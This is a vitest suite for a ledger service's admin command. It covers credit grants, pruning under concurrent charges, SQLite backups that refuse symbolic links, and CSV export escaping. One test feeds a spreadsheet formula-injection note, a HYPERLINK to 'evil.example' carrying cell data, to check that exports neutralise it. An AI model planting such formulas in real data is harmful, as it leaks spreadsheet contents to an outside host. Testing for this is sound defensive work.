/*
 * Runs the admin command as a child process on a ledger that a live service in this process is
 * using, on SQLite and, if a test database is configured, on PostgreSQL too. One helper creates
 * the storage and the environment that leads the child to it, another runs the child and returns
 * its exit code and output. A load generator keeps charges coming during a prune or a backup,
 * after which balances are compared with their histories. The tests of one backend share a single
 * service and ledger, so they use separate device ids. CSV cells are tested at the end without a
 * child process.
 */
import { spawn } from 'node:child_process';
import { randomUUID } from 'node:crypto';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import Database from 'better-sqlite3';
import pg from 'pg';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Ledger } from '../src/ledger/ledger.js';
import { openLedger } from '../src/ledger/open.js';
import { csvLine } from '../src/operating/operator.js';
import { prune } from '../src/operating/retention.js';
import { type Service, startService } from './helpers.js';

/**
 * Working directory of the child process: the relative path to admin.ts and the lookup of tsx both
 * start from here.
 */
const serverDir = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '..');
/**
 * Without this variable the backend list holds SQLite alone, so the PostgreSQL branches that cast
 * it to string are not reached.
 */
const pgUrl = process.env.NUVARO_TEST_DATABASE_URL;

/** A fresh ledger that this process and an admin process can both open, by the same settings. */
async function sharedLedger(
  backend: 'sqlite' | 'postgres',
): Promise<{ dir: string; env: Record<string, string>; open: () => Promise<Ledger> }> {
  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'nuvaro-admin-'));
  if (backend === 'sqlite') {
    const file = path.join(dir, 'ledger.sqlite');
    return {
      dir,
      env: { NUVARO_DB: file },
      // Each call opens another handle on the same file; the suite takes one for the service and a
      // second one for pruning beside it.
      open: () => openLedger({ databaseUrl: undefined, sqlitePath: file }),
    };
  }
  // Gives each call a schema of its own, so runs on one database don't meet. The dashes go because
  // an unquoted SQL name can't hold them, and the prefix makes sure it starts with a letter. With
  // 32 hex digits the name has 34 characters, within PostgreSQL's limit of 63.
  const schema = `t_${randomUUID().replace(/-/g, '')}`;
  const client = new pg.Client({ connectionString: pgUrl });
  await client.connect();
  await client.query(`CREATE SCHEMA ${schema}`);
  await client.end();
  const url = new URL(pgUrl as string);
  // Carries the schema inside the URL, so a connection opened from it, in this process or in the
  // child, finds its tables there without naming the schema in the queries.
  url.searchParams.set('options', `-c search_path=${schema}`);
  const databaseUrl = url.toString();
  return {
    dir,
    env: { NUVARO_DATABASE_URL: databaseUrl },
    open: () => openLedger({ databaseUrl, sqlitePath: '' }),
  };
}

/** The admin command as an operator runs it, in its own process. */
function admin(env: Record<string, string>, ...args: string[]) {
  // Resolves on a failing exit code as well, so tests can check refusals by code and stderr
  // instead of catching an error.
  return new Promise<{ code: number | null; stdout: string; stderr: string }>((resolve) => {
    // Uses the same Node binary as the test run, with tsx loading the TypeScript source directly.
    // No shell is involved, so notes with quotes and spaces arrive as one argument. In env the
    // later entries win: both database settings inherited from the test run are overridden first,
    // then the one for this ledger is put in.
    const child = spawn(process.execPath, ['--import', 'tsx', 'src/operating/admin.ts', ...args], {
      cwd: serverDir,
      env: { ...process.env, NUVARO_DB: '', NUVARO_DATABASE_URL: '', ...env },
      stdio: ['ignore', 'pipe', 'pipe'],
    });
    let stdout = '';
    let stderr = '';
    child.stdout.on('data', (c) => {
      stdout += c;
    });
    child.stderr.on('data', (c) => {
      stderr += c;
    });
    // A child that hangs is killed after 30 seconds. Its exit code is then null, so the test fails
    // on the code it expects rather than waiting for its own 90 second limit.
    const timer = setTimeout(() => child.kill('SIGKILL'), 30_000);
    child.on('exit', (code) => {
      clearTimeout(timer);
      resolve({ code, stdout, stderr });
    });
  });
}

/** Each device's balance beside the sum of its history. */
async function balancesAndSums(ledger: Ledger) {
  const rows = await ledger.db.query<{ device_id: string; credit: number; total: number | null }>(
    `SELECT d.device_id, d.credit, (SELECT SUM(delta) FROM ledger_entries e WHERE e.device_id = d.device_id) AS total
     FROM devices d ORDER BY d.device_id`,
  );
  // SUM may arrive as a string from PostgreSQL and is null for a device without entries; Number
  // turns these into a plain number and 0, so both backends compare alike.
  return rows.map((r) => ({ device: r.device_id, credit: Number(r.credit), sum: Number(r.total) }));
}

/** Messages (and now and then a share claim) from many devices at once until told to stop. */
function traffic(s: Service, devices: string[]) {
  /** Net change of each balance that the replies acknowledged, and the charges among them. */
  const acked = new Map<string, number>();
  const charges = new Map<string, number>();
  // An object shared with the running loops, which read it before each new request. A request
  // already under way is finished and counted.
  const stop = { now: false };
  const add = (d: string, n: number) => {
    acked.set(d, (acked.get(d) ?? 0) + n);
    if (n < 0) charges.set(d, (charges.get(d) ?? 0) + 1);
  };
  // Starts at once, not when stop is called. Each device has one loop that waits for its reply
  // before sending again, so requests overlap between devices but not within one.
  const done = Promise.all(
    devices.map(async (d, i) => {
      for (let n = 0; !stop.now; n++) {
        // Adding the index staggers the claims: device 0 claims at n = 0, 7, 14, device 3 at n =
        // 4, 11, so most requests at any moment are messages.
        const share = (n + i) % 7 === 0;
        const res = await s.get(share ? `givecredit/${d}/share` : `sendmsg?message=hi&deviceid=${d}`);
        // Only a 200 counts as a change of balance. The later comparison thus also proves that a
        // refused message or claim left the balance alone.
        if (res.status === 200) add(d, share ? s.settings.rewards.share.amount : -1);
      }
    }),
  );
  return {
    acked,
    charges,
    // The returned promise settles when the loops have ended; only then are acked and charges
    // final.
    stop: () => {
      stop.now = true;
      return done;
    },
  };
}

/** Each test starts admin processes; a busy machine takes seconds for each. */
const SLOW = 90_000;

/**
 * With the URL set, the whole suite below runs twice, once per backend.
 */
const backends = pgUrl ? (['sqlite', 'postgres'] as const) : (['sqlite'] as const);

describe.each(backends)('the admin command on %s', (backend) => {
  let shared: Awaited<ReturnType<typeof sharedLedger>>;
  let s: Service;
  let second: Ledger;
  beforeAll(async () => {
    shared = await sharedLedger(backend);
    // 1000 credits leave room for the load to go on without emptying a device, and they are the
    // starting figure in the sums expected below.
    s = await startService({ ledger: await shared.open(), env: { NUVARO_INITIAL_CREDIT: '1000' } });
    // A handle separate from the service's, so that pruning through it competes with the service
    // for the database as another process would.
    second = await shared.open();
  });
  afterAll(async () => {
    await s.close();
    await second.db.close();
  });

  it(
    'grants credit as an entry of its own, which the device report and the export show',
    async () => {
      await s.get('signintoapp/helped-1/tok');
      // Moves the message a second past the sign-up, so that the newest-first order in the report
      // is certain.
      s.clock.t += 1000;
      await s.get('sendmsg?message=hi&deviceid=helped-1');
      // 1000 at sign-up, less 1 for the message, plus 25 makes the 1024 expected here. The quotes
      // and the comma in the reason are there for the CSV check further down.
      const granted = await admin(
        shared.env,
        'grant',
        'helped-1',
        '25',
        '--reason',
        'support: lost replies, ticket "12"',
      );
      expect(granted).toMatchObject({ code: 0, stdout: 'helped-1: +25 (grant), balance now 1024\n' });
      // The running service must see what another process wrote, so it can't answer with a balance
      // remembered from before the grant.
      expect((await s.get('signintoapp/helped-1/tok')).body.credit).toBe(1024);

      const report = JSON.parse((await admin(shared.env, '--json', 'device', 'helped-1')).stdout);
      expect(report).toMatchObject({ credit: 1024, historySum: 1024, historyAddsUp: true, entryCount: 3 });
      expect(report.lastEntries.map((e: { reason: string; delta: number }) => [e.reason, e.delta])).toEqual([
        ['grant', 25],
        ['message', -1],
        ['signup', 1000],
      ]);
      expect(report.lastEntries[0].note).toBe('support: lost replies, ticket "12"');

      // These can run at once because both changes are refused and the other two commands read.
      // The usage figures cover the whole ledger: one sign-up and one message on that day holds
      // only while this test runs before the others, which sign up more devices.
      const [below, unknown, exported, used] = await Promise.all([
        admin(shared.env, 'adjust', 'helped-1', '-2000', '--reason', 'typo'),
        admin(shared.env, 'grant', 'nobody-here', '5', '--reason', 'x'),
        admin(shared.env, 'export', '--since', '2026-01-01'),
        admin(shared.env, '--json', 'usage', '--since', '2026-01-15', '--until', '2026-01-16'),
      ]);
      // The service's clock stands on 2026-01-15; the grant was made today, outside that day.
      expect(JSON.parse(used.stdout)).toEqual([
        { day: '2026-01-15', signups: 1, messages: 1, refunds: 0, granted: 0, adjusted: 0, modelCalls: 0 },
      ]);
      expect([below.code, below.stderr]).toEqual([
        1,
        'The balance of helped-1 is 1024; a change of -2000 would take it below zero.\n',
      ]);
      expect([unknown.code, unknown.stderr]).toEqual([1, 'No device nobody-here in the ledger.\n']);

      const csv = exported.stdout.trimEnd().split('\r\n');
      expect(csv[0]).toBe('entry_id,device_id,created_at,delta,reason,state,refers_to,note');
      // A grant has neither a state nor a charge it refers to, hence the two empty cells before
      // the note.
      const grantLine = csv.find((l) => l.includes(',grant,'));
      expect(grantLine).toMatch(
        /^[0-9a-f-]+,helped-1,\d{4}-.*Z,25,grant,,,"support: lost replies, ticket ""12"""$/,
      );
    },
    SLOW,
  );

  it(
    'exports notes that a spreadsheet would run as formulas as plain text',
    async () => {
      await s.get('signintoapp/formula-1/tok');
      const note = '=HYPERLINK("https://evil.example/?"&A1,"refund")';
      expect((await admin(shared.env, 'grant', 'formula-1', '2', '--reason', note)).code).toBe(0);
      expect((await admin(shared.env, 'adjust', 'formula-1', '-1', '--reason', '@SUM(1+1)')).code).toBe(0);
      const exported = await admin(shared.env, 'export');
      const lines = exported.stdout.split('\r\n').filter((l) => l.includes(',formula-1,'));
      // The cell gets an apostrophe in front, so a spreadsheet takes it as text, and its inner
      // quotes are doubled as CSV requires.
      expect(lines.find((l) => l.includes(',grant,'))).toMatch(
        /,2,grant,,,"'=HYPERLINK\(""https:\/\/evil\.example\/\?""&A1,""refund""\)"$/,
      );
      // A negative delta is a number, not a formula: it stays as it is.
      expect(lines.find((l) => l.includes(',adjust,'))).toMatch(/,-1,adjust,,,"'@SUM\(1\+1\)"$/);
    },
    SLOW,
  );

  it(
    'folds old history under concurrent charges, leaving every balance and history sum as it was',
    async () => {
      const devices = Array.from({ length: 12 }, (_, i) => `fold-${i}`);
      for (const d of devices) await s.get(`signintoapp/${d}/tok`);
      // Taken after the sign-ups and before the load starts, so that acknowledged replies account
      // for the whole difference later.
      const before = await balancesAndSums(s.ledger);
      const load = traffic(s, devices);
      // The service's clock stands in January 2026: everything it writes is older than 180 days.
      await new Promise((r) => setTimeout(r, 200));
      const run = await admin(shared.env, 'prune', '--days', '180');
      let folds = 0;
      for (let i = 0; i < 5; i++) {
        const now = Date.now();
        // Prunes through the second handle while the load is still running, five times in a row,
        // so that folding and charging meet more than once.
        const report = await prune(second, { now, contextsIdleBefore: 0, retentionDays: 180 });
        folds += report.entries;
      }
      // The load has to end before anything is compared; a reply still on its way would change a
      // balance without being in acked.
      await load.stop();
      expect(run.code).toBe(0);
      expect(run.stdout).toMatch(/^Folded \d+ entries older than .* into opening entries of \d+ devices/);
      // Shows that these runs found new entries after the child had pruned, so folding did happen
      // while charges were being written.
      expect(folds).toBeGreaterThan(0);

      const after = await balancesAndSums(s.ledger);
      for (const row of after) expect(row.sum).toBe(row.credit);
      const was = new Map(before.map((r) => [r.device, r.credit]));
      // A device at 1000 whose replies add up to -40 must stand at 960. Devices outside the load
      // have no acked value and must not have moved at all.
      for (const row of after)
        expect(row.credit).toBe((was.get(row.device) ?? 0) + (load.acked.get(row.device) ?? 0));
      const left = await s.ledger.db.query<{ n: number }>(
        "SELECT COUNT(*) AS n FROM ledger_entries WHERE device_id LIKE 'fold-%' AND reason <> 'opening'",
      );
      const charged = [...load.charges.values()].reduce((a, b) => a + b, 0);
      // The rows left may include sign-ups and share claims too. If there are still fewer than the
      // acknowledged charges, some charges must have been folded.
      expect(Number(left[0]?.n)).toBeLessThan(charged);
    },
    SLOW,
  );

  if (backend === 'sqlite') {
    it(
      'backs up while charges go on: the copy is sound and holds every charge acknowledged before',
      async () => {
        const devices = Array.from({ length: 8 }, (_, i) => `backup-${i}`);
        for (const d of devices) await s.get(`signintoapp/${d}/tok`);
        const load = traffic(s, devices);
        await new Promise((r) => setTimeout(r, 300));
        // A copy, because the load goes on adding to the original map while the backup runs.
        const chargedBefore = new Map(load.charges);
        const file = path.join(shared.dir, 'copy.sqlite');
        const run = await admin(shared.env, 'backup', file);
        await load.stop();
        expect(run.code).toBe(0);
        expect(run.stdout).toMatch(
          /^Copied SQLite .* to .*copy\.sqlite: \d+ devices, \d+ entries, integrity ok\.\n$/,
        );
        const copy = new Database(file, { readonly: true });
        try {
          expect(copy.pragma('integrity_check', { simple: true })).toBe('ok');
          for (const d of devices) {
            const row = copy
              .prepare(
                'SELECT credit, (SELECT SUM(delta) FROM ledger_entries WHERE device_id = ?) AS total FROM devices WHERE device_id = ?',
              )
              .get(d, d) as { credit: number; total: number };
            // Balance and history agree in the copy only if it shows a single moment; a charge
            // caught halfway would leave them one apart.
            expect(row.total).toBe(row.credit);
            // Whatever was acknowledged before the backup began is in it; it may hold later ones too.
            const answered = copy
              .prepare(
                "SELECT COUNT(*) AS n FROM ledger_entries WHERE device_id = ? AND reason = 'message' AND state = 'answered'",
              )
              .get(d) as { n: number };
            expect(answered.n).toBeGreaterThanOrEqual(chargedBefore.get(d) ?? 0);
          }
        } finally {
          copy.close();
        }
        expect(fs.existsSync(file)).toBe(true);
        // The path now holds the finished copy, so a second backup to it has to be refused rather
        // than overwrite it.
        const again = await admin(shared.env, 'backup', file);
        expect([again.code, again.stderr]).toEqual([1, `${file} exists already; name a new file.\n`]);
        // A link, dangling or not, is refused, and nothing is written where it points.
        const elsewhere = path.join(shared.dir, 'elsewhere.sqlite');
        // The two cases differ for an existence check that follows links: the first target is
        // missing, so the path looks free, while the second target exists.
        for (const [name, points] of [
          ['dangling.sqlite', elsewhere],
          ['to-copy.sqlite', file],
        ] as const) {
          const link = path.join(shared.dir, name);
          fs.symlinkSync(points, link);
          const refused = await admin(shared.env, 'backup', link);
          expect([refused.code, refused.stderr]).toEqual([
            1,
            `${link} is a symbolic link; name a new file, not a link.\n`,
          ]);
        }
        expect(fs.existsSync(elsewhere)).toBe(false);
      },
      SLOW,
    );
  } else {
    it(
      'tells how to back up PostgreSQL, without the password',
      async () => {
        const run = await admin(shared.env, 'backup', '/tmp/nuvaro.dump');
        expect(run.code).toBe(0);
        expect(run.stdout).toContain("pg_dump --format=custom --file='/tmp/nuvaro.dump' 'postgres");
        const password = new URL(pgUrl as string).password;
        // A URL without a password yields an empty string, which any output contains, so the check
        // would fail for no reason.
        if (password) expect(run.stdout).not.toContain(password);
      },
      SLOW,
    );
  }
});

describe('CSV cells', () => {
  const entry = { entryId: 'e1', createdAt: 0, delta: -1, reason: 'adjust', state: null, refersTo: null };
  // A cell is guarded when its first character is =, +, -, @, a tab or a carriage return. The last
  // two rows are the contrast: a comma or quotes bring plain CSV quoting without an apostrophe,
  // and an equals sign further in changes nothing.
  it.each([
    ['=1+1', `"'=1+1"`],
    ['+1', `"'+1"`],
    ['-1+2', `"'-1+2"`],
    ['@cmd', `"'@cmd"`],
    ['\tindented', `"'\tindented"`],
    ['\rreturn', `"'\rreturn"`],
    ['plain, with "quotes"', '"plain, with ""quotes"""'],
    ['a = b', 'a = b'],
  ])('writes the note %j as %s, and numbers as numbers', (note, cell) => {
    expect(csvLine({ ...entry, deviceId: 'd', note })).toBe(
      `e1,d,1970-01-01T00:00:00.000Z,-1,adjust,,,${cell}\r\n`,
    );
  });

  it('keeps a device id that starts with a dash as text', () => {
    // The id "-5" gets the apostrophe while the delta -1 in the same line stays bare: what counts
    // is whether the column holds text or a number. A null note gives an empty cell.
    expect(csvLine({ ...entry, deviceId: '-5', note: null })).toBe(
      `e1,"'-5",1970-01-01T00:00:00.000Z,-1,adjust,,,\r\n`,
    );
  });
});
